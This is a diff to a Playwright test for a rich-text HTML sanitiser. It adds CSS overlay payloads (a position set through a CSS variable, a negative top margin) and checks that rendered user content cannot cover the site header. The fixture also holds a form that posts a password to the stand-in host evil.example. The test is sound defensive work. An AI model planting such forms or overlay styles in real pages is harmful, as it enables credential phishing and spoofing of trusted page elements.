@@ -17,6 +17,8 @@ const HOSTILE = [
   '<style>.dorva-header{display:none}</style>',
   '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>',
   '<p style="text-align:center"><em>强调</em><span style="position:absolute;top:0;z-index:5">浮层</span></p>',
+  '<div style="--lift:fixed;position:var(--lift);top:0;left:0;width:100vw;height:60px;background:rgb(0, 0, 255)">变量浮层</div>',
+  '<div style="margin-top:-2000px;height:2000px;background:rgb(0, 0, 255)">上移</div>',
   '<img name="cookie" src="/media/covers/cover-1.jpg"><img name="y" src="/media/covers/cover-2.jpg">',
 ].join('')
 
@@ -68,12 +70,23 @@ for (const screen of SCREENS) {
     const onTop = await page.evaluate(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.dorva-header')), { x: box.x + box.width / 2, y: box.y + box.height / 2 })
     expect(onTop).toBe(true)
 
+    // and nothing of the text shows above the text's own box
+    const above = await text.evaluate((el) => {
+      window.scrollTo(0, 0)
+      const top = el.getBoundingClientRect().top
+      const header = document.querySelector('.dorva-header')!.getBoundingClientRect().bottom
+      return { room: top - header, covered: Boolean(document.elementFromPoint(window.innerWidth / 2, top - 2)?.closest('.rich-text')) }
+    })
+    expect(above.room).toBeGreaterThan(2)
+    expect(above.covered).toBe(false)
+
     const overlay = text.getByText('遮罩')
     await expect(overlay).toHaveCSS('position', 'static')
     await expect(overlay).toHaveCSS('z-index', 'auto')
     await expect(overlay).toHaveCSS('background-color', 'rgb(255, 0, 0)')
     await expect(overlay).toHaveCSS('color', 'rgb(0, 128, 0)')
-    await expect(text.getByText('浮层')).toHaveCSS('position', 'static')
+    await expect(text.getByText('浮层', { exact: true })).toHaveCSS('position', 'static')
+    await expect(text.getByText('变量浮层')).toHaveCSS('position', 'static')
     await expect(text.locator('p')).toHaveCSS('text-align', 'center')
     await expect(text.locator('em')).toHaveText('强调')
 
